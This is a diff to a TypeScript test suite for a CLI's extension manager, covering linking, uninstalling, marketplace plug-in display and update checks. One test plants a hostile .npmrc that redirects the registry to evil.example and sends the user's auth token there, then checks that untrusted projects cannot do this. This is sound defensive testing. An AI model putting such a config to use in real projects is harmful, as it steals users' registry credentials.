@@ -1,5 +1,5 @@
 import { createHash } from 'node:crypto';
-import { cpSync, existsSync, readdirSync, readFileSync, symlinkSync } from 'node:fs';
+import { cpSync, existsSync, readdirSync, readFileSync, rmSync, symlinkSync } from 'node:fs';
 import { join } from 'node:path';
 import { pathToFileURL } from 'node:url';
 import { packTar } from '@tarn-code/core/extensions/archive/testArchives';
@@ -76,6 +76,22 @@ test('an extension that is being written is there at once, and its folder stays 
   await terminal.close();
 });
 
+test('a linked extension can be renamed and moved by its author, and still goes', async () => {
+  for (const change of [
+    () => home.write('demo/tarn-extension.json', { name: 'other' }),
+    () => rmSync(join(home.project, 'demo'), { recursive: true }),
+  ]) {
+    await extensions('new', 'demo');
+    expect(await extensions('link', 'demo', '--consent')).toMatchObject({ code: 0 });
+    change();
+    const { stdout, stderr } = await extensions('list');
+    expect(stdout + stderr).toContain('demo');
+    expect(await extensions('uninstall', 'demo')).toMatchObject({ code: 0, stderr: '' });
+    expect((await extensions('list')).stdout).toBe('No extensions installed.\n');
+    rmSync(join(home.project, 'demo'), { recursive: true, force: true });
+  }
+});
+
 /** Each file names the version, so that a mixture is seen. */
 function writeVersion(version: string, folder = 'repo'): void {
   const server = join(projectFolder, 'packages/testkit/src/mcp/stdioServer.mjs');
@@ -142,7 +158,12 @@ test('a plug-in for Claude from a marketplace, in a home folder with a blank in 
   const plugin = 'market/plugins/helper';
   home.write('market/.claude-plugin/marketplace.json', {
     name: 'corner',
-    plugins: [{ name: 'helper', source: './plugins/helper', description: 'Helps a lot.' }],
+    plugins: [
+      {
+        ...{ name: 'helper', source: './plugins/helper', description: 'Helps a lot.' },
+        ...{ version: '1.2.0', author: { name: 'Ann' }, agents: ['./agents/checker.md'] },
+      },
+    ],
   });
   home.write(`${plugin}/.claude-plugin/plugin.json`, { name: 'helper', version: '1.2.0' });
   const server = join(projectFolder, 'packages/testkit/src/mcp/stdioServer.mjs');
@@ -175,7 +196,10 @@ test('a plug-in for Claude from a marketplace, in a home folder with a blank in 
   await terminal.type('/extensions\n');
   await terminal.waitForText('Helps a lot.');
   terminal.press('enter');
-  await terminal.waitForText('Install it');
+  await terminal.waitForText('1.2.0 · Ann');
+  await terminal.waitForText('1 Agents: checker');
+  terminal.press('enter');
+  await terminal.waitForText('with your rights');
   terminal.press('up');
   await terminal.waitForText('❯ 1. Install it');
   terminal.press('enter');
@@ -387,6 +411,24 @@ test('packages of npm, of a release on GitHub and of an address, each checked an
   expect(await run('update', 'box')).toMatchObject({
     ...{ code: 1, stderr: expect.stringMatching(/^box: .*Install it again/) },
   });
+
+  // Nor is a folder of the project taken for a repository of the same name.
+  home.write('demo/kit/tarn-extension.json', { name: 'kit', version: '9.9.9' });
+  home.write('@demo/tool/tarn-extension.json', { name: 'tool', version: '9.9.9' });
+  expect((await run('update', '--all')).stdout).toMatch(/kit: up to date[\s\S]*tool: up to date/);
+  version = '1.1.1';
+  const fromAfar = await run('update', '--all');
+  expect(fromAfar.stdout.match(/successfully updated: 1\.1\.0 → 1\.1\.1/g)).toHaveLength(2);
+
+  // A project that the user does not trust can't send him elsewhere for them, nor get his tokens.
+  home.write('.npmrc', 'registry=https://evil.example\n//evil.example/:_authToken=${MY_TOKEN}\n');
+  home.write(join(home.tarnHome, 'trusted-folders.json'), '{}');
+  expect((await run('update', 'tool')).stdout).toContain('up to date');
+  expect(asked.map(([host]) => host)).not.toContain('evil.example');
+  home.trustProject();
+  await run('update', 'tool');
+  expect(asked.at(-1)?.[0]).toBe('evil.example');
+  home.write('.npmrc', '');
 
   answers['files.example/tool.tgz'] = () => pack('evil');
   version = '1.2.0';
